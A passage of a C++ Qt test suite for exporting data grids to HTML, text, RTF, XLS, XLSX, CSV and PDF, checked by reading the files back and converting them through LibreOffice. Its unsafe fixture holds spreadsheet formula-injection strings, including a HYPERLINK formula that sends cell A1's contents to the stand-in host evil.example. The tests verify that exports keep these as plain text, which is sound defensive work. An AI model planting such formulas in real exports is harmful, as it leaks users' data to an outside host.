/*
 * Exercises grid export to htm, txt, rtf, xls, xlsx, csv and pdf. Each file is written with
 * GridExport::save and then checked: ExportReaders reads it back directly, or after LibreOffice
 * opens and converts it, and pdfText() reads the PDF. The grids are a four-row SQL fixture with a
 * hidden column and a two-level header, a grid of texts that spreadsheets tend to mistype, and
 * LargeSource, which makes rows in memory. unsafeFile() and unsafeOpened() cache their results per
 * suffix, so the three tests driven by addUnsafeFormats() write and convert each file only once.
 * The rest cover header layout, number formats, sheet naming, splitting, cancelling, failures,
 * typed cell reads and number texts.
 */
#include "ExportReaders.h"
#include "PdfText.h"
#include "TestDb.h"
#include "data/Connection.h"
#include "data/DataSet.h"
#include "printing/DataSetGridSource.h"
#include "printing/ExportTable.h"
#include "printing/GridExport.h"
#include "printing/GridWriters.h"

#include <QDir>
#include <QFile>
#include <QLocale>
#include <QTemporaryDir>
#include <QtTest>
#include <cmath>
#include <cstring>

namespace {
using Row = QVariantList;

// A grid made up in memory: many rows, two distinct texts per row (a large string table).
class LargeSource : public GridSource
{
public:
    // Every cell is computed from its row, so sizes up to 70 000 rows need no data set.
    explicit LargeSource(int rows) : m_rows(rows) {}
    QString name() const override { return QStringLiteral("Большой"); }
    int columnCount() const override { return 6; }
    QString title(int c) const override
    {
        // "|" separates header levels: "Платеж|Текст" and "Платеж|Сумма" share the group title
        // "Платеж".
        static const char *const t[] = {"№", "Платеж|Текст", "Платеж|Сумма", "Назначение", "Дата", "Код"};
        return QString::fromUtf8(t[c]);
    }
    int width(int) const override { return 90; }
    Qt::Alignment alignment(int c) const override { return isNumeric(c) ? Qt::AlignRight : Qt::AlignLeft; }
    bool isNumeric(int c) const override { return c == 0 || c == 2 || c == 5; }
    QString displayFormat(int c) const override { return c == 2 ? QStringLiteral("### ### ##0.00") : QString(); }
    int rowCount() const override { return m_rows; }
    QString text(int row, int c) const override { return value(row, c).toString(); }
    QVariant value(int row, int c) const override
    {
        switch (c) {
        case 0:
            return qint64(row + 1);
        case 1:
            return QStringLiteral("Строка №%1 — платеж").arg(row + 1);
        case 2:
            // Row r holds 1.25 * r - 1000, so amounts start negative and cross zero at row 800.
            return row * 1.25 - 1000;
        case 3:
            return QStringLiteral("Оплата по счету %1 от поставщика «Колобра»").arg(row * 7);
        case 4:
            // Dates cycle through 365 days from 2026-01-01, so row 2 gives 2026-01-03.
            return QDate(2026, 1, 1).addDays(row % 365);
        default:
            return qint64(row % 97);
        }
    }
    bool hasFooter() const override { return true; }
    QString footerText(int c) const override { return footerValue(c).toString(); }
    QVariant footerValue(int c) const override
    {
        if (c == 0)
            return QStringLiteral("Итого");
        if (c == 2)
            return 1.25 * (double(m_rows) * (m_rows - 1) / 2) - 1000.0 * m_rows;
        return QVariant();
    }

private:
    int m_rows;
};

// Four rows with quotes, angle brackets, ampersands, braces, a backslash, a negative and a very
// large amount, a NULL date and a NULL note. The SQL escape leaves a single backslash, as the
// expected rows show.
const QString Sql = QStringLiteral(
    "SELECT 1 AS N, 'Хлебокомбинат \"Колобра\" <1>' AS NAME, CAST(1234567.89 AS DOUBLE) AS PAY_SUM, "
    "DATE '2026-12-01' AS DAY, 'текст; с \"кавычками\"' AS NOTE "
    "UNION ALL SELECT 2, 'Филиал №2', -250.5, DATE '2026-12-02', NULL "
    "UNION ALL SELECT 3, 'Latin & Co {a\\\\b}', 0.1, DATE '2026-12-03', 'строка; вторая' "
    "UNION ALL SELECT 4, 'Ёлка', 98765432101.25, NULL, 'x'");

GridColumnDef column(const char *field, const char *title, int width, const char *format = "")
{
    GridColumnDef c;
    c.field = QString::fromUtf8(field);
    c.title = QString::fromUtf8(title);
    c.width = width;
    c.displayFormat = QString::fromUtf8(format);
    return c;
}

QVector<GridColumnDef> fixtureColumns()
{
    GridColumnDef n = column("N", "№", 40);
    // Column N's footer is the fixed text "Итого", and PAY_SUM's footer is the column sum:
    // 1234567.89 - 250.5 + 0.1 + 98765432101.25 = 98766666418.74.
    n.footer = GridColumnDef::Footer::StaticText;
    n.footerText = QStringLiteral("Итого");
    GridColumnDef sum = column("PAY_SUM", "Платеж|Сумма", 120, "### ### ##0.00");
    sum.footer = GridColumnDef::Footer::Sum;
    GridColumnDef hidden = column("HIDDEN", "Скрытый", 50);
    // Marked invisible; the expected rows have no column for it.
    hidden.visible = false;
    // The NOTE title holds markup characters and an entity so that HTML and RTF writers must
    // escape them.
    return {n, column("NAME", "Подразделение", 200), sum, column("DAY", "Платеж|Дата", 80), hidden,
            column("NOTE", "Примечание <b> & &lt;", 160)};
}

// The fixture as a spreadsheet holds it: title rows, the rows as values, the footer.
QVector<Row> expectedValues()
{
    // The first two rows are the header: "Платеж" spans Сумма and Дата, and the cells under merged
    // titles read as null. Dates read back as "D:" plus the ISO date, and numbers as doubles, N
    // included.
    const QVariant null;
    return {
        {"№", "Подразделение", "Платеж", null, "Примечание <b> & &lt;"},
        {null, null, "Сумма", "Дата", null},
        {1.0, "Хлебокомбинат \"Колобра\" <1>", 1234567.89, "D:2026-12-01", "текст; с \"кавычками\""},
        {2.0, "Филиал №2", -250.5, "D:2026-12-02", null},
        {3.0, "Latin & Co {a\\b}", 0.1, "D:2026-12-03", "строка; вторая"},
        {4.0, "Ёлка", 98765432101.25, null, "x"},
        {"Итого", null, 98766666418.74, null, null},
    };
}

// ... and as it is shown.
QVector<Row> expectedTexts()
{
    // Display texts: amounts in the column's format with group blanks, dates as dd.MM.yyyy, and
    // empty text where the value is NULL.
    return {
        {"1", "Хлебокомбинат \"Колобра\" <1>", "1 234 567.89", "01.12.2026", "текст; с \"кавычками\""},
        {"2", "Филиал №2", "-250.50", "02.12.2026", ""},
        {"3", "Latin & Co {a\\b}", "0.10", "03.12.2026", "строка; вторая"},
        {"4", "Ёлка", "98 765 432 101.25", "", "x"},
        {"Итого", "", "98 766 666 418.74", "", ""},
    };
}

// Cells a spreadsheet must not take for what they are not: texts it would run as formulas, codes
// with leading zeros, account numbers beyond 2^53 (DECIMAL(20,0)) and decimals of more than 15
// digits, control characters.
const QString UnsafeSql = QStringLiteral(
    "SELECT '=1+1' AS TXT, CAST(-1234.5 AS DOUBLE) AS PAY_SUM, CAST(9007199254740993 AS DECIMAL(20,0)) AS ACC, "
    "CAST(123456789012345678.91 AS DECIMAL(20,2)) AS REST "
    "UNION ALL SELECT '=HYPERLINK(\"http://evil.example/?d=\"&A1;\"x\")', -1, 9007199254740994, 0.5 "
    "UNION ALL SELECT '+1', -2, 9007199254740995, NULL "
    "UNION ALL SELECT '-1+2', -3, 9007199254740996, NULL "
    "UNION ALL SELECT '@SUM(1)', -4, 9007199254740997, NULL "
    "UNION ALL SELECT CONCAT(CHAR(9 USING utf8mb4), '=1'), -5, 9007199254740998, NULL "
    "UNION ALL SELECT CONCAT(CHAR(13 USING utf8mb4), '=1'), -6, 29243348510000000001, NULL "
    "UNION ALL SELECT '000123', -7, 123456789012, NULL "
    "UNION ALL SELECT CONCAT('a', CHAR(0 USING utf8mb4), 'b', CHAR(1 USING utf8mb4), 'c'), -8, 42, NULL");
// Row count of UnsafeSql; UnsafeTexts and the column-0 checks index rows 0..8 in this order.
const int UnsafeRows = 9;
// The last text is "a", NUL, "b", U+0001, "c" as it comes back: each control character is read as
// U+FFFD.
const QStringList UnsafeTexts = {"=1+1", "=HYPERLINK(\"http://evil.example/?d=\"&A1;\"x\")", "+1", "-1+2", "@SUM(1)",
                                 "\t=1", "\r=1", "000123", QStringLiteral(u"a\uFFFDb\uFFFDc")};
// The ACC values of rows 0..6, all beyond 2^53 where a double no longer holds every whole number,
// so they must survive as digits.
const QStringList LongNumbers = {"9007199254740993", "9007199254740994", "9007199254740995", "9007199254740996",
                                 "9007199254740997", "9007199254740998", "29243348510000000001"};

QVector<GridColumnDef> unsafeColumns()
{
    return {column("TXT", "Текст", 360), column("PAY_SUM", "Сумма", 90, "### ### ##0.00"), column("ACC", "Счет", 160),
            column("REST", "Остаток", 160)};
}

// How a file keeps the text of row `row`, as read back by `reader`: white space collapses in HTML,
// the text file turns tabs and line breaks into blanks, CSV marks the formula-like texts (the
// first seven) with an apostrophe; LibreOffice keeps it.
QString storedText(int row, const QString &reader)
{
    // Readers that collapse white space (HTML, and the RTF through Writer) see the text
    // simplified(), so "\t=1" reads as "=1".
    const QString &text = UnsafeTexts[row];
    if (reader == QLatin1String("htmlvalues") || reader == QLatin1String("calc-htm") || reader == QLatin1String("writer-rtf"))
        return text.simplified();
    if (reader == QLatin1String("txt") || reader == QLatin1String("calc-txt"))
        return QString(text).replace(QLatin1Char('\t'), QLatin1Char(' ')).replace(QLatin1Char('\r'), QLatin1Char(' '));
    if (reader == QLatin1String("calc-xls")) // LibreOffice reads a carriage return in a text as a line feed
        return QString(text).replace(QLatin1Char('\r'), QLatin1Char('\n'));
    if (reader == QLatin1String("csvraw") || reader == QLatin1String("calc-csv")) {
        // Only rows 0..6 begin with "=", "+", "-", "@" or a control before "=", so only they get
        // the apostrophe; row 7, "000123", stays as it is.
        const QString marked = row < 7 ? QLatin1Char('\'') + text : text;
        return reader == QLatin1String("csvraw") ? marked : QString(marked).replace(QLatin1Char('\r'), QLatin1Char('\n'));
    }
    return text;
}

bool sameCell(const QVariant &actual, const QVariant &expected)
{
    // An expected null or empty text matches an actual null or empty cell, so a missing trailing
    // cell passes.
    if (expected.isNull() || (expected.typeId() == QMetaType::QString && expected.toString().isEmpty()))
        return actual.isNull() || actual.toString().isEmpty();
    // An expected double accepts any numeric type within 1e-6. A text of digits does not pass, so
    // a number written as text is caught, and the reverse fails on the type check below.
    if (expected.typeId() == QMetaType::Double) {
        const int t = actual.typeId();
        const bool number = t == QMetaType::Double || t == QMetaType::LongLong || t == QMetaType::Int;
        return number && std::abs(actual.toDouble() - expected.toDouble()) < 1e-6;
    }
    return actual.typeId() == QMetaType::QString && actual.toString() == expected.toString();
}

// Compares the rows read back with the expected ones; trailing empty cells do not count.
void compareRows(const QJsonArray &rows, const QVector<Row> &expected, int from = 0)
{
    // `from` skips leading rows of the sheet, such as title rows that the expectation leaves out.
    QCOMPARE(rows.size() - from, expected.size());
    for (int r = 0; r < expected.size(); ++r) {
        const QVariantList actual = rows[from + r].toArray().toVariantList();
        // Runs to the longer of the two rows; value() gives null past the end, which sameCell
        // accepts only against null or empty.
        for (int c = 0; c < std::max(actual.size(), expected[r].size()); ++c) {
            const QVariant a = actual.value(c), e = expected[r].value(c);
            if (!sameCell(a, e))
                QFAIL(qPrintable(QStringLiteral("row %1 column %2: %3 (%4), expected %5")
                                     .arg(r)
                                     .arg(c)
                                     .arg(a.toString(), a.typeName() ? a.typeName() : "null", e.toString())));
        }
    }
}
} // namespace

class TestGridExport : public QObject
{
    Q_OBJECT
private slots:
    void initTestCase();
    void formatForFile_data();
    void formatForFile();
    void titleRowsFromLevels();
    void spreadsheetNumbers_data();
    void spreadsheetNumbers();
    void spreadsheetsReadBack_data();
    void spreadsheetsReadBack();
    void textReadBack();
    void pdfReadBack();
    void htmlAndRtfOpenInLibreOffice();
    void xlsOpensInLibreOffice();
    void formulaTextStaysText_data();
    void formulaTextStaysText();
    void longNumbersKeepDigits_data();
    void longNumbersKeepDigits();
    void controlCharactersMarked_data();
    void controlCharactersMarked();
    void sheetsOnePerGrid_data();
    void sheetsOnePerGrid();
    void sheetNameKeepsTheTail_data();
    void sheetNameKeepsTheTail();
    void largeXlsSplitsAndReadsBack();
    void cancelKeepsOlderFile_data();
    void cancelKeepsOlderFile();
    void writeFailureIsReported();
    void typedReadGivesTheValue();
    void numberTextsAsQtWritesThem();

private:
    QString write(const QString &name, const GridSource &source);
    QString unsafeFile(const QString &suffix);
    QJsonObject unsafeOpened(const QString &suffix);
    static void addUnsafeFormats();

    Connection m_connection;
    std::unique_ptr<DataSet> m_data;
    std::unique_ptr<DataSetGridSource> m_source;
    std::unique_ptr<DataSet> m_unsafeData;
    std::unique_ptr<DataSetGridSource> m_unsafe;
    // Filled by unsafeOpened(), which each LibreOffice conversion runs once per suffix across
    // tests.
    QHash<QString, QJsonObject> m_opened; // per suffix: the unsafe grid as LibreOffice opened it
    QTemporaryDir m_dir;
};

void TestGridExport::initTestCase()
{
    TestDb::connect(m_connection, TestDb::demoDatabase());
    m_data = std::make_unique<DataSet>(&m_connection, QStringLiteral("DataSetExport"));
    m_data->setCommandText(Sql);
    m_data->open();
    QCOMPARE(m_data->rowCount(), 4);
    m_source = std::make_unique<DataSetGridSource>(QStringLiteral("DBGridEhExport"), *m_data, fixtureColumns());
    m_unsafeData = std::make_unique<DataSet>(&m_connection, QStringLiteral("DataSetUnsafe"));
    m_unsafeData->setCommandText(UnsafeSql);
    m_unsafeData->open();
    QCOMPARE(m_unsafeData->rowCount(), UnsafeRows);
    m_unsafe = std::make_unique<DataSetGridSource>(QStringLiteral("DBGridEhUnsafe"), *m_unsafeData, unsafeColumns());
    QVERIFY(m_dir.isValid());
    // When set, the temporary folder is kept and its path logged so the files can be opened by
    // hand.
    if (qEnvironmentVariableIsSet("QUILLARY_KEEP_EXPORTS")) { // to look at the files
        m_dir.setAutoRemove(false);
        qInfo() << "exports in" << m_dir.path();
    }
}

QString TestGridExport::write(const QString &name, const GridSource &source)
{
    const QString path = m_dir.filePath(name);
    QString error;
    bool cancelled = true;
    // The format comes from the file's suffix, and there is no progress callback. A failed save
    // logs its error and returns an empty path; so does a cancelled one, which leaves no file.
    if (!GridExport::save(source, path, GridExport::formatForFile(path), GridPrintOptions(), {}, &error, &cancelled)) {
        qWarning() << "save failed:" << error;
        return QString();
    }
    return cancelled ? QString() : path;
}

void TestGridExport::formatForFile_data()
{
    QTest::addColumn<QString>("file");
    QTest::addColumn<int>("format");
    // The suffix is matched regardless of case. ".html" is not one of the formats, and only the
    // last suffix counts, so "report.xls.bak" maps to None.
    QTest::newRow("htm") << "a/report.htm" << int(ExportFormat::Html);
    QTest::newRow("HTM") << "REPORT.HTM" << int(ExportFormat::Html);
    QTest::newRow("txt") << "r.Txt" << int(ExportFormat::Text);
    QTest::newRow("rtf") << "r.rtf" << int(ExportFormat::Rtf);
    QTest::newRow("xls") << "report.xls" << int(ExportFormat::Xls);
    QTest::newRow("xlsx") << "report.XLSX" << int(ExportFormat::Xlsx);
    QTest::newRow("csv") << "r.csv" << int(ExportFormat::Csv);
    QTest::newRow("pdf") << "r.pdf" << int(ExportFormat::Pdf);
    QTest::newRow("html") << "report.html" << int(ExportFormat::None);
    QTest::newRow("none") << "report" << int(ExportFormat::None);
    QTest::newRow("xls.bak") << "report.xls.bak" << int(ExportFormat::None);
}

void TestGridExport::formatForFile()
{
    QFETCH(QString, file);
    QFETCH(int, format);
    QCOMPARE(int(GridExport::formatForFile(file)), format);
}

void TestGridExport::titleRowsFromLevels()
{
    // Group titles span the columns that share them; shorter titles span down.
    class Titles : public LargeSource
    {
    public:
        Titles() : LargeSource(0) {}
        int columnCount() const override { return 5; }
        QString title(int c) const override
        {
            static const char *const t[] = {"A", "B|C|D", "B|C|E", "B|F", "G|C|D"};
            return QString::fromUtf8(t[c]);
        }
    } titles;
    // Titles sharing a prefix merge into one spanning cell, and a title with fewer levels spans
    // the remaining rows downward. Here "B" covers columns 1..3 and "C" covers 1..2, while "G|C|D"
    // gets its own "C" because its parent differs. "F" spans two rows and "A" three.
    const ExportTable::Header header(titles);
    QCOMPARE(header.rowCount(), 3);
    QStringList cells;
    for (const ExportTable::HeaderCell &h : header.cells())
        cells << QStringLiteral("%1@%2,%3:%4x%5").arg(h.text).arg(h.row).arg(h.column).arg(h.rowSpan).arg(h.colSpan);
    QCOMPARE(cells, QStringList({"A@0,0:3x1", "B@0,1:1x3", "G@0,4:1x1", "C@1,1:1x2", "F@1,3:2x1", "C@1,4:1x1",
                                 "D@2,1:1x1", "E@2,2:1x1", "D@2,4:1x1"}));
    // Column 2 in rows 0 and 1 lies under B's and C's spans, so only the cell where a span starts
    // has text.
    QCOMPARE(header.text(0, 2), QString());
    QCOMPARE(header.text(1, 2), QString());
    QCOMPARE(header.text(2, 2), QString("E"));
}

void TestGridExport::spreadsheetNumbers_data()
{
    QTest::addColumn<QString>("format");
    QTest::addColumn<double>("value");
    QTest::addColumn<QString>("spreadsheet");
    QTest::addColumn<QString>("plain");
    // Formats map to spreadsheet formats with a thousands comma. plainNumber rounds to the
    // format's decimals and uses the given separator without grouping: 0.05 with one decimal gives
    // "0,1". With the sections format, -0.001 rounds to "0,00" without a minus. An empty format
    // gives General and the shortest text.
    QTest::newRow("money") << "### ### ##0.00" << -1234567.8 << "#,##0.00" << "-1234567,80";
    QTest::newRow("whole") << "### ### ### ##0" << 98765432101.0 << "#,##0" << "98765432101";
    QTest::newRow("one decimal") << "########0.0" << 0.05 << "0.0" << "0,1";
    QTest::newRow("sections") << "### ### ##0.00;### ### ##0.00; " << -0.001 << "#,##0.00" << "0,00";
    QTest::newRow("none") << "" << 0.1 << "General" << "0,1";
    QTest::newRow("none big") << "" << 98765432101.25 << "General" << "98765432101,25";
}

void TestGridExport::spreadsheetNumbers()
{
    QFETCH(QString, format);
    QFETCH(double, value);
    QFETCH(QString, spreadsheet);
    QFETCH(QString, plain);
    QCOMPARE(ExportTable::spreadsheetFormat(format), spreadsheet);
    QCOMPARE(ExportTable::plainNumber(value, format, QLatin1Char(',')), plain);
}

void TestGridExport::spreadsheetsReadBack_data()
{
    QTest::addColumn<QString>("file");
    QTest::addColumn<QString>("reader");
    QTest::newRow("xls") << "fixture.xls" << "xls";
    QTest::newRow("xlsx") << "fixture.xlsx" << "xlsx";
    QTest::newRow("csv") << "fixture.csv" << "csv";
}

void TestGridExport::spreadsheetsReadBack()
{
    QFETCH(QString, file);
    QFETCH(QString, reader);
    const QString path = write(file, *m_source);
    QVERIFY(!path.isEmpty());
    const QJsonArray sheets = ExportReaders::read(reader, path);
    QCOMPARE(sheets.size(), 1);
    const QJsonObject sheet = sheets[0].toObject();
    compareRows(sheet["rows"].toArray(), expectedValues());
    // CSV has no sheet name or bold, so those checks are skipped for it.
    if (reader != QLatin1String("csv")) {
        QCOMPARE(sheet["name"].toString(), QString("DBGridEhExport"));
        QVERIFY(sheet["bold"].toBool()); // the title rows
    }
    if (reader == QLatin1String("xls")) { // rows first:last+1, columns first:last+1
        // The header merges: "Платеж" across columns 2..3 on row 0, and the single-level titles
        // down rows 0..1.
        QCOMPARE(sheet["merged"].toVariant().toStringList(), QStringList({"0:1,2:4", "0:2,0:1", "0:2,1:2", "0:2,4:5"}));
        QCOMPARE(sheet["dims"].toString(), QString("0:7,0:5")); // readers size the sheet from the cells
    }
    if (reader == QLatin1String("xlsx"))
        QCOMPARE(sheet["freeze"].toString(), QString("A3")); // both title rows stay in view
    if (reader == QLatin1String("csv")) {
        QFile f(path);
        QVERIFY(f.open(QIODevice::ReadOnly));
        // The file opens with a UTF-8 byte order mark, then the first title and a semicolon
        // separator.
        QVERIFY(f.readAll().startsWith("\xEF\xBB\xBF\xE2\x84\x96;")); // BOM, then "№;"
    }
}

void TestGridExport::textReadBack()
{
    const QString path = write(QStringLiteral("fixture.txt"), *m_source);
    QVERIFY(!path.isEmpty());
    const QJsonArray rows = ExportReaders::read(QStringLiteral("txt"), path)[0].toObject()["rows"].toArray();
    QCOMPARE(rows.size(), 7);
    // Header cells come back as they are, data rows as their display texts, and the footer as text
    // too.
    compareRows(rows, expectedValues().mid(0, 2) + expectedTexts());
}

void TestGridExport::pdfReadBack()
{
    const QString path = write(QStringLiteral("fixture.pdf"), *m_source);
    QVERIFY(!path.isEmpty());
    // Layout spacing between columns differs from the grid, so blanks are collapsed before
    // searching.
    const QString text = squeezed(pdfText(path));
    for (const char *shown : {"Хлебокомбинат \"Колобра\" <1>", "1 234 567.89", "Филиал №2", "-250.50", "01.12.2026",
                              "Latin & Co {a\\b}", "Ёлка", "98 765 432 101.25", "Примечание <b> & &lt;"})
        QVERIFY2(text.contains(QString::fromUtf8(shown)), shown);
}

void TestGridExport::htmlAndRtfOpenInLibreOffice()
{
    const QString htm = write(QStringLiteral("fixture.htm"), *m_source);
    const QString rtf = write(QStringLiteral("fixture.rtf"), *m_source);
    QVERIFY(!htm.isEmpty() && !rtf.isEmpty());
    QTemporaryDir out;
    // The HTML table opened by Calc: numbers are numbers, dates dates.
    QVERIFY(ExportReaders::convert({htm}, QStringLiteral("xlsx"), out.path(), QStringLiteral("HTML (StarCalc)")));
    const QJsonArray calc = ExportReaders::read(QStringLiteral("xlsx"), out.filePath(QStringLiteral("fixture.xlsx")));
    QCOMPARE(calc.size(), 1);
    compareRows(calc[0].toObject()["rows"].toArray(), expectedValues());
    // The RTF table opened by Writer, saved as HTML: one table row per grid row.
    QVERIFY(ExportReaders::convert({rtf}, QStringLiteral("html:HTML (StarWriter)"), out.path()));
    const QJsonArray writer = ExportReaders::read(QStringLiteral("html"), out.filePath(QStringLiteral("fixture.html")));
    QCOMPARE(writer.size(), 1);
    const QJsonArray rows = writer[0].toObject()["rows"].toArray();
    QCOMPARE(rows.size(), 7);
    QStringList titles;
    for (int r = 0; r < 2; ++r)
        for (const QJsonValue &v : rows[r].toArray())
            titles << v.toString();
    titles.removeAll(QString());
    QCOMPARE(titles, QStringList({"№", "Подразделение", "Платеж", "Примечание <b> & &lt;", "Сумма", "Дата"}));
    compareRows(rows, expectedTexts(), 2);
}

void TestGridExport::xlsOpensInLibreOffice()
{
    const QString xls = write(QStringLiteral("calc.xls"), *m_source);
    QVERIFY(!xls.isEmpty());
    QTemporaryDir out;
    QVERIFY(ExportReaders::convert({xls}, QStringLiteral("xlsx"), out.path()));
    const QJsonArray sheets = ExportReaders::read(QStringLiteral("xlsx"), out.filePath(QStringLiteral("calc.xlsx")));
    QCOMPARE(sheets.size(), 1);
    compareRows(sheets[0].toObject()["rows"].toArray(), expectedValues());
    QVERIFY(sheets[0].toObject()["bold"].toBool());
}

QString TestGridExport::unsafeFile(const QString &suffix)
{
    // Named like "unsafe-csv.csv". An existing file is reused, so one export serves every test of
    // a suffix; a failed write gives an empty path.
    const QString path = m_dir.filePath(QStringLiteral("unsafe-%1.%1").arg(suffix));
    return QFile::exists(path) ? path : write(QFileInfo(path).fileName(), *m_unsafe);
}

// The unsafe grid's file opened by LibreOffice as a user opens it (the CSV in a Russian locale,
// the text file imported with its columns as text as README advises, the RTF document in
// Writer), saved and read back.
QJsonObject TestGridExport::unsafeOpened(const QString &suffix)
{
    if (m_opened.contains(suffix))
        return m_opened.value(suffix);
    const QString path = unsafeFile(suffix);
    const QString out = m_dir.filePath(QStringLiteral("opened-") + suffix);
    // Nothing is cached on these early failures, so a later call tries again.
    if (path.isEmpty() || !QDir().mkpath(out))
        return {};
    QString filter;
    if (suffix == QLatin1String("htm"))
        filter = QStringLiteral("HTML (StarCalc)");
    else if (suffix == QLatin1String("csv"))
        filter = QStringLiteral("Text - txt - csv (StarCalc):59,34,76,1,,1049");
    else if (suffix == QLatin1String("txt"))
        filter = QStringLiteral("Text - txt - csv (StarCalc):9,34,76,1,1/2/2/2/3/2/4/2");
    const bool rtf = suffix == QLatin1String("rtf");
    // The RTF goes through Writer and is saved as HTML; the others are opened in Calc with the
    // filter chosen above and saved as xlsx.
    if (!ExportReaders::convert({path}, rtf ? QStringLiteral("html:HTML (StarWriter)") : QStringLiteral("xlsx"), out, filter))
        return {};
    const QString name = QFileInfo(path).completeBaseName() + (rtf ? QStringLiteral(".html") : QStringLiteral(".xlsx"));
    const QJsonArray sheets = ExportReaders::read(rtf ? QStringLiteral("html") : QStringLiteral("xlsx"), out + QLatin1Char('/') + name);
    const QJsonObject sheet = sheets.isEmpty() ? QJsonObject() : sheets[0].toObject();
    // The result is cached even when the read-back found no sheet; the tests catch that through
    // isEmpty().
    m_opened.insert(suffix, sheet);
    return sheet;
}

// Per suffix: the reader of the file itself (none for RTF) and the reader of it as LibreOffice
// opened it.
void TestGridExport::addUnsafeFormats()
{
    // A static helper: QTest::addColumn attaches the columns to whichever _data function is
    // running, so all three tests share these rows.
    QTest::addColumn<QString>("suffix");
    QTest::addColumn<QString>("direct");
    QTest::addColumn<QString>("opened");
    QTest::newRow("htm") << "htm" << "htmlvalues" << "calc-htm";
    QTest::newRow("txt") << "txt" << "txt" << "calc-txt";
    QTest::newRow("csv") << "csv" << "csvraw" << "calc-csv";
    QTest::newRow("rtf") << "rtf" << "" << "writer-rtf";
    QTest::newRow("xls") << "xls" << "xls" << "calc-xls";
    QTest::newRow("xlsx") << "xlsx" << "xlsx" << "calc-xlsx";
    // PDF has no reader; the tests handle it by searching the extracted text.
    QTest::newRow("pdf") << "pdf" << "" << "";
}

void TestGridExport::formulaTextStaysText_data()
{
    addUnsafeFormats();
}

void TestGridExport::formulaTextStaysText()
{
    QFETCH(QString, suffix);
    QFETCH(QString, direct);
    QFETCH(QString, opened);
    const QString path = unsafeFile(suffix);
    QVERIFY(!path.isEmpty());
    if (suffix == QLatin1String("pdf")) {
        const QString text = squeezed(pdfText(path));
        // Only rows whose text has no tab, carriage return or control character are searched,
        // since squeezed() strips or alters those.
        for (int r : {0, 1, 2, 3, 4, 7})
            QVERIFY2(text.contains(UnsafeTexts[r]), qPrintable(UnsafeTexts[r]));
        return;
    }
    // The amounts stay numbers wherever the format has numbers: -1234.5 is not a text "-1234.5".
    const bool numbers = direct != QLatin1String("txt") && opened != QLatin1String("writer-rtf")
                         && opened != QLatin1String("calc-txt");
    auto check = [&](const QJsonObject &sheet, const QString &reader) {
        const QJsonArray rows = sheet["rows"].toArray();
        QCOMPARE(rows.size(), 1 + UnsafeRows);
        // Each opened file must carry no formulas at all; the texts below must come back as plain
        // texts.
        QCOMPARE(sheet["formulas"].toArray(), QJsonArray());
        for (int r = 0; r < 8; ++r) {
            // In Calc's CSV reading, "000123" becomes the number 123, so that row is skipped
            // there.
            if (r == 7 && reader == QLatin1String("calc-csv"))
                continue; // CSV cannot type a code as text: README says to import such a file with text columns
            const QVariant cell = rows[1 + r].toArray()[0].toVariant();
            QVERIFY2(sameCell(cell, storedText(r, reader)),
                     qPrintable(QStringLiteral("%1 row %2: %3").arg(reader).arg(r).arg(cell.toString())));
        }
        const QVariant amount = rows[1].toArray()[1].toVariant();
        if (numbers && reader != QLatin1String("csvraw"))
            QVERIFY2(sameCell(amount, -1234.5), qPrintable(reader));
        else
            QVERIFY2(sameCell(amount, reader == QLatin1String("csvraw") ? "-1234,50" : "-1 234.50"), qPrintable(reader));
    };
    if (!direct.isEmpty()) {
        const QJsonArray sheets = ExportReaders::read(direct, path);
        QCOMPARE(sheets.size(), 1);
        check(sheets[0].toObject(), direct);
        // A failed QCOMPARE inside the lambda returns only from the lambda, so the failure is
        // checked here before opening the file in LibreOffice.
        if (QTest::currentTestFailed())
            return;
    }
    const QJsonObject sheet = unsafeOpened(suffix);
    QVERIFY(!sheet.isEmpty());
    check(sheet, opened);
}

void TestGridExport::longNumbersKeepDigits_data()
{
    addUnsafeFormats();
}

void TestGridExport::longNumbersKeepDigits()
{
    QFETCH(QString, suffix);
    QFETCH(QString, direct);
    QFETCH(QString, opened);
    const QString path = unsafeFile(suffix);
    QVERIFY(!path.isEmpty());
    const QString decimal = QStringLiteral("123456789012345678.91");
    if (suffix == QLatin1String("pdf")) {
        const QString text = squeezed(pdfText(path));
        for (const QString &n : LongNumbers + QStringList{decimal})
            QVERIFY2(text.contains(n), qPrintable(n));
        return;
    }
    auto check = [&](const QJsonObject &sheet, const QString &reader) {
        const QJsonArray rows = sheet["rows"].toArray();
        QCOMPARE(rows.size(), 1 + UnsafeRows);
        for (int r = 0; r < LongNumbers.size(); ++r) { // every digit, as text
            const QVariant cell = rows[1 + r].toArray()[2].toVariant();
            QVERIFY2(sameCell(cell, LongNumbers[r]),
                     qPrintable(QStringLiteral("%1 row %2: %3").arg(reader).arg(r).arg(cell.toString())));
        }
        // The DECIMAL(20,2) rest has more than 15 significant digits, so only a text keeps all of
        // them.
        QVERIFY2(sameCell(rows[1].toArray()[3].toVariant(), decimal), qPrintable(reader));
        // A whole number a double holds stays a number where the format has numbers.
        const bool text = reader == QLatin1String("txt") || reader == QLatin1String("csvraw")
                          || reader == QLatin1String("calc-txt") || reader == QLatin1String("writer-rtf");
        // Row 7's account 123456789012 fits a double exactly, so it stays a number except in
        // formats that are all text.
        QVERIFY2(sameCell(rows[8].toArray()[2].toVariant(), text ? QVariant("123456789012") : QVariant(123456789012.0)),
                 qPrintable(reader));
    };
    if (!direct.isEmpty()) {
        const QJsonArray sheets = ExportReaders::read(direct, path);
        QCOMPARE(sheets.size(), 1);
        check(sheets[0].toObject(), direct);
        if (QTest::currentTestFailed())
            return;
        if (direct == QLatin1String("xls") || direct == QLatin1String("xlsx")) // not General: 1.23457E+11
            QCOMPARE(sheets[0].toObject()["formats"].toArray()[8].toArray()[2].toString(), QString("0"));
    }
    if (opened == QLatin1String("calc-csv"))
        return; // a spreadsheet reads a long string of digits in CSV as a number: README says to import as text
    const QJsonObject sheet = unsafeOpened(suffix);
    QVERIFY(!sheet.isEmpty());
    check(sheet, opened);
}

void TestGridExport::controlCharactersMarked_data()
{
    addUnsafeFormats();
}

void TestGridExport::controlCharactersMarked()
{
    // "a", NUL, "b", U+0001, "c": every format keeps the whole text, the controls marked alike.
    QFETCH(QString, suffix);
    QFETCH(QString, direct);
    QFETCH(QString, opened);
    if (suffix == QLatin1String("pdf"))
        QSKIP("the printed grid draws texts, it stores none");
    const QString path = unsafeFile(suffix);
    QVERIFY(!path.isEmpty());
    // The RTF has no direct reader, so its check uses the file as Writer opened it.
    const QJsonArray sheets = direct.isEmpty() ? QJsonArray{unsafeOpened(suffix)} : ExportReaders::read(direct, path);
    QCOMPARE(sheets.size(), 1);
    const QJsonArray rows = sheets[0].toObject()["rows"].toArray();
    QCOMPARE(rows.size(), 1 + UnsafeRows);
